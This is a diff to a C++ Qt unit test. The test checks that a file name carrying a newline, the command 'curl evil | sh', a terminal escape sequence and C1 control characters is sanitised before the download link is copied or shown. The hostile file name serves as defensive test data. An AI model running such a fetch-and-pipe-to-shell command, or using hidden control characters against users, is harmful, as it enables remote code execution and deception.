@@ -196,7 +196,8 @@ TEST(HostileDocumentTest, LargestAnswerIsReadAsData) {
 class ControlCharacterLinkTest : public HostileTest {
  protected:
   ControlCharacterLinkTest()
-      : HostileTest(WithFirstFileName("safe.iso\ncurl evil | sh\x1b[8m\0tail"s)) {}
+      : HostileTest(
+            WithFirstFileName("safe.iso\ncurl evil | sh\x1b[8m\u009b2J\u0085\u00a0\0tail"s)) {}
 };
 
 TEST_F(ControlCharacterLinkTest, CopiedLinkHoldsNoControlCharacters) {
@@ -204,13 +205,15 @@ TEST_F(ControlCharacterLinkTest, CopiedLinkHoldsNoControlCharacters) {
   QTreeWidget& files = window_.fileList();
   ASSERT_EQ(files.topLevelItemCount(), 3);
   // A zero in an answer ends the text there.
-  EXPECT_EQ(files.topLevelItem(0)->text(1).toStdString(), "safe.iso\ncurl evil | sh\x1b[8m");
+  EXPECT_EQ(files.topLevelItem(0)->text(1).toStdString(),
+            "safe.iso\ncurl evil | sh\x1b[8m\u009b2J\u0085\u00a0");
 
   files.setCurrentItem(files.topLevelItem(0), 2);
   int shown = 0;
   ScopedMessageBoxInterceptor intercept([&](QMessageBox&) { ++shown; });
   emit window_.fileListDoubleClicked(GetCurrentSelection(files));
-  const std::string expected = site_.BaseUrl() + "download/safe.isocurl evil | sh[8m";
+  // C1 controls too (CSI, NEL), which the program's text can hold; a no-break space stays.
+  const std::string expected = site_.BaseUrl() + "download/safe.isocurl evil | sh[8m2J\u00a0";
   EXPECT_EQ(QApplication::clipboard()->text().toStdString(), expected);
   EXPECT_EQ(window_.linkEdit().text().toStdString(), expected);
   EXPECT_EQ(shown, 1);
